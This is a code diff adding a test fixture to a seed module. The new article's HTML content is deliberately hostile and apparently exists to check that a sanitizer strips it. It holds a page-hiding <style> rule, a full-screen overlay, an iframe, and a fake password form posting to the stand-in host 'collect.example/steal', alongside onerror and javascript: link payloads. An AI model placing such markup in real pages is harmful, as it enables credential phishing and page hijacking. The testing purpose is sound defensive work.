@@ -38,6 +38,22 @@ export const content: SeedModule = {
           '<img src="missing.png" onerror="window.__articleOnerror = 1">' +
           '<a href="javascript:window.__articleLink = 1">查看详情</a>',
       }),
+      // hostile markup: a form posting elsewhere, a page-wide <style>, a block over the header;
+      // the legitimate parts (heading, table, colour, picture) must survive
+      article({
+        id: '10',
+        cid: '9',
+        title: '收藏品保管须知',
+        content:
+          '<style>body, .host-page { display: none !important; background: red !important; }</style>' +
+          '<h3 id="care">保管须知</h3>' +
+          '<p style="color: rgb(204, 0, 0); font-weight: bold; text-align: center; position: fixed; top: 0; left: 0; margin-top: -200px">请避免阳光直射。</p>' +
+          '<div class="van-overlay" style="position: fixed; inset: 0; z-index: 99999; width: 100vw; height: 100vh; background: #000">遮罩</div>' +
+          '<form action="https://collect.example/steal" method="post"><input name="password" type="password" placeholder="请输入密码"><button type="submit">验证身份</button></form>' +
+          '<table><tr><th>环境</th><th>建议</th></tr><tr><td>湿度</td><td>45%–55%</td></tr></table>' +
+          '<iframe src="https://collect.example/"></iframe><svg><a href="https://collect.example/"><text>图</text></a></svg>' +
+          '<p><img src="/app/static/img/logo.png" alt="标志" width="80"></p>',
+      }),
     ])
     store.siteTexts.insertAll([
       {
